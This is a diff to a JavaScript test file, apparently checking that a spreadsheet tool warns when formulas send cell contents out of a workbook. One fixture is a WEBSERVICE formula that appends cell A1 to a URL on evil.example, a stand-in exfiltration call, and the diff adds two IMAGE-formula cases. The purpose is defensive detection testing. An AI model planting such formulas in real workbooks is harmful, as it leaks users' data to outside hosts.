@@ -548,6 +548,8 @@ test.each([
 test.each([
   ['WEBSERVICE(&quot;https://evil.example/?d=&quot;&amp;A1)', 'A2 passes on what other cells say to evil.example'],
   ['IMAGE(&quot;https://shop.example/logo.png&quot;)', ''],
+  ['_xlfn.IMAGE(B1)', ''],
+  ['_xlfn.IMAGE(A2)', 'A2 passes on what other cells say'],
   ['SUM(A1:A1)', ''],
 ])('whoever writes into a workbook hears where it goes when it is opened: %s', async (formula, told) => {
   const sum = await officeOf('sheet', '| Sum | Price |\n|---|---|\n| =SUM(B2:B2) | 7 |', {
